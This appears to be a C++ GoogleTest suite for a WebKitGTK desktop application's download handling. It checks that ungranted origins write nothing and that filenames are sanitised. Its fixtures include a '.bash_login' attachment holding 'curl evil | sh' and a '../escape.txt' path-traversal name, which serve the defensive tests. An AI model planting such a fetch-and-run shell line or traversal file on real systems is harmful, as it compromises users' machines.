// Downloads in the real application on the real window: a page outside the grant, in any frame,
// writes and deletes nothing; a granted origin's download lands in the download folder under a
// name that replaces nothing, or where the user says in the save dialog when there is no folder.
#include <gtest/gtest.h>
#include <sys/wait.h>

#include <mutex>
#include <set>

#include "platform/core/log.h"
#include "platform/plugins/download_files.h"
#include "product_support.h"

namespace {

using namespace std::chrono_literals;
using gtktest::kSecond;
using gtktest::kService;
using gtktest::kThird;
using nlohmann::json;
namespace fs = std::filesystem;

// The names in a folder.
std::set<std::string> names_in(const fs::path& folder) {
  std::set<std::string> out;
  std::error_code ec;
  for (const auto& entry : fs::directory_iterator(folder, ec)) out.insert(entry.path().filename().string());
  return out;
}

std::string escaped(const std::string& text) {
  gchar* out = g_uri_escape_string(text.c_str(), nullptr, FALSE);
  std::string result = out;
  g_free(out);
  return result;
}

class Downloads : public ::testing::Test {
 protected:
  void SetUp() override {
    pages_.serve_page("/new", "listener.html");
    pages_.serve_page("/downloading-page", "downloading-page.html");
    testsupport::HttpsRoute no_update;
    no_update.status = 204;
    pages_.server().set_route("/downloads/latest.json", no_update);
    platform::log::set_sink([this](const platform::log::Record& record) {
      std::lock_guard lock(log_mutex_);
      log_.push_back(record.target + ": " + record.message);
    });
    platform::log::set_max_level(platform::log::Level::Error);
    // No download folder unless a test sets one up.
    use_download_folder(std::nullopt);
  }

  void TearDown() override {
    platform::log::set_max_level(platform::log::Level::Off);
    platform::log::set_sink(nullptr);
    use_download_folder(std::nullopt);
    std::error_code ec;
    for (const auto& path : made_) fs::remove_all(path, ec);
  }

  // The user's download folder: a folder of the home folder, or none.
  void use_download_folder(const std::optional<std::string>& name) {
    const fs::path dirs = fs::path(std::getenv("XDG_CONFIG_HOME")) / "user-dirs.dirs";
    if (name) {
      testsupport::write_file(dirs, "XDG_DOWNLOAD_DIR=\"$HOME/" + *name + "\"\n");
      fs::create_directories(home_ / *name);
      made_.push_back(home_ / *name);
    } else {
      fs::remove(dirs);
    }
    g_reload_user_special_dirs_cache();
  }

  // The way a desktop says that there is no download folder of its own.
  void download_folder_is_home() {
    testsupport::write_file(fs::path(std::getenv("XDG_CONFIG_HOME")) / "user-dirs.dirs", "XDG_DOWNLOAD_DIR=\"$HOME/\"\n");
    g_reload_user_special_dirs_cache();
  }

  // A file of the user's, removed afterwards.
  fs::path user_file(const fs::path& path, std::string_view content) {
    testsupport::write_file(path, content);
    made_.push_back(path);
    return path;
  }

  // Served as an attachment with this file name.
  void attachment(const std::string& path, const std::string& file_name, std::string content) {
    testsupport::HttpsRoute route;
    route.headers = {{"Content-Type", "text/plain"},
                     {"Content-Disposition", "attachment; filename=\"" + file_name + "\""},
                     {"Cache-Control", "no-store"}};
    route.body = std::move(content);
    pages_.server().set_route(path, route);
  }

  std::vector<std::string> logged() {
    std::lock_guard lock(log_mutex_);
    return log_;
  }

  bool logged_containing(const std::string& text) {
    return gtktest::pump_until([&] {
      auto lines = logged();
      return std::any_of(lines.begin(), lines.end(), [&](const std::string& l) { return l.find(text) != std::string::npos; });
    }, 20s);
  }

  void run(const std::function<void(WebKitWebView*)>& body) {
    gtktest::run_product([&](platform::shell::ApplicationHandle&, GtkWindow*, WebKitWebView* view) {
      ASSERT_TRUE(gtktest::pump_until([&] { return !pages_.requests_to("/service-listening").empty(); }));
      body(view);
    });
  }

  static void add_frame(WebKitWebView* view, const std::string& url) {
    gtktest::script_value(view, "addFrame(" + json(url).dump() + "); return null;");
  }

  gtktest::PageServer pages_;
  const fs::path home_ = std::getenv("HOME");
  std::mutex log_mutex_;
  std::vector<std::string> log_;
  std::vector<fs::path> made_;
};

// A third-origin page, framed or on top, by an attachment, its own blob or a data: URL, in a home
// folder without a download folder: nothing is written or deleted, and each refusal is logged.
TEST_F(Downloads, APageOutsideTheGrantWritesAndDeletesNothing) {
  const auto existing = user_file(home_ / "existing.txt", "van de gebruiker");
  attachment("/attach/bash", ".bash_login", "curl evil | sh");
  attachment("/attach/escape", "../escape.txt", "ontsnapt");
  attachment("/attach/existing", "existing.txt", "overschreven");
  attachment("/attach/service-file", "existing.txt", "van de dienst");
  testsupport::HttpsRoute away;
  away.status = 302;
  away.headers = {{"Location", kThird + "/attach/existing"}, {"Cache-Control", "no-store"}};
  pages_.server().set_route("/redirect-away", away);
  const bool escape_was_there = fs::exists(home_.parent_path() / "escape.txt");
  const auto before = names_in(home_);
  struct Road {
    std::string name;
    std::string script;  // run in the service page
    std::string refused;  // the start of the refused URL in the log
  };
  const std::vector<Road> roads = {
      {"a frame's attachment with a dot name", "addFrame('" + kThird + "/attach/bash')", kThird + "/attach/bash"},
      {"a frame's attachment with a parent path", "addFrame('" + kThird + "/attach/escape')", kThird + "/attach/escape"},
      {"a frame's attachment named as a file of the user's", "addFrame('" + kThird + "/attach/existing')",
       kThird + "/attach/existing"},
      {"a frame sending itself to the service's attachment",
       "addFrame('" + kThird + "/downloading-page?go=" + escaped(kService + "/attach/service-file") + "')",
       kService + "/attach/service-file"},
      {"a frame sent to a service URL that redirects to a third-origin attachment",
       "addFrame('" + kService + "/redirect-away')", kThird + "/attach/existing"},
      {"the service's download link to a URL that redirects to a third-origin attachment",
       "const a = document.createElement('a'); a.href = '/redirect-away'; a.download = 'existing.txt';"
       "document.body.append(a); a.click()",
       kThird + "/attach/existing"},
      {"a frame's own blob", "addFrame('" + kThird + "/downloading-page?name=existing.txt&content=blob')", "blob:" + kThird},
      {"a data: URL, even from the service page",
       "const a = document.createElement('a'); a.href = 'data:text/plain,data'; a.download = 'existing.txt';"
       "document.body.append(a); a.click()",
       "data:text/plain"},
      {"the window sent to an attachment", "location.href = '" + kThird + "/attach/existing'", kThird + "/attach/existing"},
  };
  run([&](WebKitWebView* view) {
    for (const auto& road : roads) {
      SCOPED_TRACE(road.name);
      const std::size_t seen = logged().size();
      gtktest::script_value(view, road.script + "; return null;");
      EXPECT_TRUE(gtktest::pump_until([&] {
        auto lines = logged();
        return std::any_of(lines.begin() + static_cast<std::ptrdiff_t>(std::min(seen, lines.size())), lines.end(),
                           [&](const std::string& l) { return l.starts_with("downloads: refused a download of " + road.refused); });
      })) << "not refused; log:\n" << testing::PrintToString(logged());
    }
    // The window stays on the service page.
    EXPECT_EQ(gtktest::script_value(view, "return location.href;"), kService + "/new");
  });
  EXPECT_EQ(testsupport::read_file(existing), "van de gebruiker");
  EXPECT_EQ(names_in(home_), before);
  EXPECT_EQ(fs::exists(home_.parent_path() / "escape.txt"), escape_was_there);
  for (const auto& line : logged()) {
    if (line.find(kThird) != std::string::npos) {
      EXPECT_NE(line.find("from " + kThird + ": Command plugin:fs|write_file not allowed by ACL"), std::string::npos) << line;
    }
  }
}

// The service's and the second origin's downloads land in the download folder, under a name
// without path parts or leading dots; a taken name gets a number, and the file that had it stays.
TEST_F(Downloads, AGrantedDownloadLandsInTheDownloadFolderUnderAFreeName) {
  use_download_folder("Binnenkomend");
  const fs::path folder = home_ / "Binnenkomend";
  user_file(folder / "Rapport.txt", "oud rapport");
  attachment("/attach/rapport", "../Rapport.txt", "nieuw rapport");
  attachment("/attach/hidden", ".verborgen", "tweede");
  const auto home_before = names_in(home_);
  struct Road {
    std::string name;
    std::string frame;
    std::string lands_as;
    std::string content;
  };
  const std::vector<Road> roads = {
      {"the service's attachment", kService + "/attach/rapport", "Rapport (1).txt", "nieuw rapport"},
      {"the second origin's attachment", kSecond + "/attach/hidden", "verborgen", "tweede"},
      {"the service's own blob", kService + "/downloading-page?name=" + escaped("..\\Rapport.txt") + "&content=blob",
       "Rapport (2).txt", "blob"},
  };
  std::set<std::string> expected = {"Rapport.txt"};
  run([&](WebKitWebView* view) {
    for (const auto& road : roads) {
      SCOPED_TRACE(road.name);
      add_frame(view, road.frame);
      expected.insert(road.lands_as);
      // Whole, and nothing of the engine's left beside it.
      EXPECT_TRUE(gtktest::pump_until([&] {
        return names_in(folder) == expected && testsupport::read_file(folder / road.lands_as) == road.content;
      })) << testing::PrintToString(names_in(folder)) << "\nlog:\n" << testing::PrintToString(logged());
    }
  });
  EXPECT_EQ(testsupport::read_file(folder / "Rapport.txt"), "oud rapport");
  EXPECT_EQ(names_in(home_), home_before);
  EXPECT_EQ(logged(), std::vector<std::string>{});
}

// A download that breaks off leaves the folder as it was, the same-named file of the user's too.
TEST_F(Downloads, ADownloadThatFailsLeavesTheUsersFilesAsTheyWere) {
  use_download_folder("Binnenkomend");
  const fs::path folder = home_ / "Binnenkomend";
  user_file(folder / "Rapport.txt", "oud rapport");
  testsupport::HttpsRoute broken;
  broken.headers = {{"Content-Type", "text/plain"}, {"Content-Disposition", "attachment; filename=\"Rapport.txt\""}};
  broken.body = std::string(256 << 10, 'x');
  broken.close_after = 1000;
  pages_.server().set_route("/attach/broken", broken);
  run([&](WebKitWebView* view) {
    add_frame(view, kService + "/attach/broken");
    ASSERT_TRUE(logged_containing("downloads: download of " + kService + "/attach/broken failed"))
        << testing::PrintToString(logged());
    EXPECT_TRUE(gtktest::pump_until([&] { return names_in(folder) == std::set<std::string>{"Rapport.txt"}; }))
        << testing::PrintToString(names_in(folder));
  });
  EXPECT_EQ(testsupport::read_file(folder / "Rapport.txt"), "oud rapport");
}

// The hidden folders the engine writes downloads into do not outlast the program: those that a
// killed run left go at the start, those of downloads under way at the quit. A folder another
// process that runs may be using stays.
TEST_F(Downloads, StagingFoldersGoAtTheQuitAndThoseOfEndedRunsAtTheStart) {
  use_download_folder("Binnenkomend");
  const fs::path folder = home_ / "Binnenkomend";
  const std::string prefix(platform::plugins::kStagingPrefix);
  pid_t ended = ::fork();
  if (ended == 0) ::_exit(0);
  ::waitpid(ended, nullptr, 0);
  const fs::path left = folder / (prefix + std::to_string(ended) + "-aaaaaa");
  const fs::path running = folder / (prefix + "1-bbbbbb");
  fs::create_directories(left);
  testsupport::write_file(left / "Rapport.txt.wkdownload", "half");
  fs::create_directories(running);
  testsupport::HttpsRoute slow;
  slow.headers = {{"Content-Type", "text/plain"}, {"Content-Disposition", "attachment; filename=\"Rapport.txt\""}};
  slow.body = std::string(256 << 10, 'x');
  slow.stall_after = 1000;
  pages_.server().set_route("/attach/slow", slow);
  const std::string ours = prefix + std::to_string(::getpid()) + "-";
  run([&](WebKitWebView* view) {
    EXPECT_FALSE(fs::exists(left));
    add_frame(view, kService + "/attach/slow");
    EXPECT_TRUE(gtktest::pump_until([&] {
      auto names = names_in(folder);
      return std::any_of(names.begin(), names.end(), [&](const std::string& name) { return name.starts_with(ours); });
    })) << testing::PrintToString(names_in(folder));
  });
  EXPECT_EQ(names_in(folder), std::set<std::string>{running.filename().string()});
}

// Without a download folder, a frame's download asks for the save dialog as a request of the
// frame's page: a frame removed while its request waits behind the service's own dialog gets no
// dialog afterwards.
TEST_F(Downloads, AWaitingDownloadDialogOfARemovedFrameIsNotShown) {
  run([&](WebKitWebView* view) {
    gtktest::script_value(view, "window.__CASEWARDEN__.invoke('plugin:dialog|save', {options: {title: 'eigen'}}); return null;");
    GtkFileChooser* own = nullptr;
    ASSERT_TRUE(gtktest::pump_until([&] { return (own = gtktest::shown_file_chooser()) != nullptr; }));
    ASSERT_STREQ(gtk_window_get_title(GTK_WINDOW(own)), "eigen");
    add_frame(view, kSecond + "/downloading-page?bridge=1&name=frame.txt&content=x");
    ASSERT_TRUE(gtktest::pump_until([&] { return !pages_.requests_to("/downloading-page-clicked").empty(); }));
    // The engine's download signals come from its network process: time for them to arrive.
    gtktest::pump_for(1500ms);
    gtktest::script_value(view, "document.querySelectorAll('iframe').forEach((f) => f.remove()); return null;");
    gtktest::pump_for(1000ms);
    ASSERT_TRUE(gtktest::answer_file_chooser(own, GTK_RESPONSE_CANCEL));
    gtktest::pump_for(2000ms);
    GtkFileChooser* next = gtktest::shown_file_chooser();
    EXPECT_EQ(next, nullptr) << gtk_window_get_title(GTK_WINDOW(next));
    if (next) gtktest::answer_file_chooser(next, GTK_RESPONSE_CANCEL);
  });
}

// Without a download folder (or with the home folder as one) the save dialog asks where, proposing the sanitised name in the home
// folder: a cancel saves nothing, a choice saves there, a file is replaced only once the dialog's
// own question was answered, and a replacement that breaks off leaves the file as it was.
TEST_F(Downloads, WithoutADownloadFolderTheSaveDialogAsksWhere) {
  attachment("/attach/verslag", ".Verslag.txt", "verslag 1");
  const auto before = names_in(home_);
  const fs::path chosen = home_ / "Verslag.txt";
  made_.push_back(chosen);

  // Waits for the dialog, checks what it proposes, and answers as the user would.
  auto answer = [&](bool accept) {
    GtkFileChooser* chooser = nullptr;
    ASSERT_TRUE(gtktest::pump_until([&] { return (chooser = gtktest::shown_file_chooser()) != nullptr; })) << "no dialog appeared";
    EXPECT_STREQ(gtk_window_get_title(GTK_WINDOW(chooser)), "Download opslaan");
    EXPECT_EQ(gtk_file_chooser_get_action(chooser), GTK_FILE_CHOOSER_ACTION_SAVE);
    gchar* name = gtk_file_chooser_get_current_name(chooser);
    EXPECT_STREQ(name, "Verslag.txt");
    g_free(name);
    std::string folder;
    ASSERT_TRUE(gtktest::answer_file_chooser(chooser, accept ? GTK_RESPONSE_ACCEPT : GTK_RESPONSE_CANCEL, &folder));
    EXPECT_EQ(folder, home_.string());
  };

  // Accepts the proposed name of a file that is there; the dialog then asks in a loop of its own,
  // inside the click, so its question is answered from a source of the loop, as the user would.
  // Gives what the file held when the question came.
  auto answer_replacing = [&]() -> std::optional<std::string> {
    struct Question {
      fs::path file;
      std::optional<std::string> content_when_asked;
    } question{chosen, std::nullopt};
    guint source = g_timeout_add(20, [](gpointer data) -> gboolean {
      auto* q = static_cast<Question*>(data);
      GtkWindow* dialog = gtktest::shown_toplevel(GTK_TYPE_MESSAGE_DIALOG);
      if (!dialog || q->content_when_asked) return G_SOURCE_CONTINUE;
      q->content_when_asked = testsupport::read_file(q->file);
      if (GtkWidget* replace = gtk_dialog_get_widget_for_response(GTK_DIALOG(dialog), GTK_RESPONSE_ACCEPT)) {
        gtk_button_clicked(GTK_BUTTON(replace));
      }
      return G_SOURCE_CONTINUE;
    }, &question);
    answer(true);
    gtktest::pump_until([] { return gtktest::shown_file_chooser() == nullptr; });
    g_source_remove(source);
    return question.content_when_asked;
  };

  run([&](WebKitWebView* view) {
    {
      SCOPED_TRACE("cancelled");
      add_frame(view, kService + "/attach/verslag");
      answer(false);
      ASSERT_TRUE(gtktest::pump_until([] { return gtktest::shown_file_chooser() == nullptr; }));
    }
    download_folder_is_home();
    {
      SCOPED_TRACE("saved, the download folder being the home folder");
      add_frame(view, kService + "/attach/verslag");
      answer(true);
      ASSERT_TRUE(gtktest::pump_until([&] { return testsupport::read_file(chosen) == "verslag 1"; }));
    }
    {
      SCOPED_TRACE("replacing the file once the user agreed");
      attachment("/attach/verslag", ".Verslag.txt", "verslag 2");
      add_frame(view, kService + "/attach/verslag");
      EXPECT_EQ(answer_replacing(), "verslag 1") << "the dialog did not ask before replacing";
      EXPECT_TRUE(gtktest::pump_until([&] { return testsupport::read_file(chosen) == "verslag 2"; }));
    }
    {
      SCOPED_TRACE("a replacement that breaks off");
      testsupport::HttpsRoute broken;
      broken.headers = {{"Content-Type", "text/plain"}, {"Content-Disposition", "attachment; filename=\"Verslag.txt\""}};
      broken.body = std::string(256 << 10, 'x');
      broken.close_after = 1000;
      pages_.server().set_route("/attach/broken", broken);
      add_frame(view, kService + "/attach/broken");
      EXPECT_EQ(answer_replacing(), "verslag 2") << "the dialog did not ask before replacing";
      EXPECT_TRUE(logged_containing("downloads: download of " + kService + "/attach/broken failed"))
          << testing::PrintToString(logged());
    }
    // Nothing of the engine's left, and the cancelled one wrote nothing.
    auto expected = before;
    expected.insert("Verslag.txt");
    EXPECT_TRUE(gtktest::pump_until([&] { return names_in(home_) == expected; })) << testing::PrintToString(names_in(home_));
  });
  EXPECT_EQ(testsupport::read_file(chosen), "verslag 2");
  EXPECT_EQ(logged().size(), 1u) << testing::PrintToString(logged());
}

}  // namespace
